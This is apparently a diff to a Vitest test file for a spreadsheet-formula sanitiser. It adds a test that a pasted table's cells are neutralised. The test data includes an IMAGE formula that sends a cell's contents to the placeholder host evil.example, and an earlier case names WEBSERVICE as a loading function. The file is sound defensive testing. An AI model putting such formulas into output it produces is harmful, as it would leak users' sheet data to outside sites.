@@ -1,5 +1,5 @@
 import { expect, test } from 'vitest';
-import { mayLoad } from './formulas.ts';
+import { mayLoad, withPlainCells } from './formulas.ts';
 
 test.each([
   `<sheet name="Tea (old)"/><definedName name="all">'Tea (old)'!$A$1:$B$9</definedName><font><name val="Calibri (Body)"/></font>`,
@@ -26,4 +26,10 @@ test.each([
   [`<c table:formula='of:=WEBSERVICE([.A1])'/>`, 'WEBSERVICE'],
 ])('%s could load something by %s', (xml, name) => {
   expect(mayLoad(xml)).toBe(name);
+});
+
+test('a table in an answer tells no site what stands in the sheet where it is pasted', () => {
+  const table = (cell: string) => `| Franc | =SUM(A1:A2) | ${cell} |\n-5 (or so) | +1 (415) 555 0123`;
+  const loads = '=IF(1<2,IMAGE("https:/"&"/evil.example/?d="&A1))';
+  expect(withPlainCells(table(loads))).toBe(table(`'${loads}`));
 });
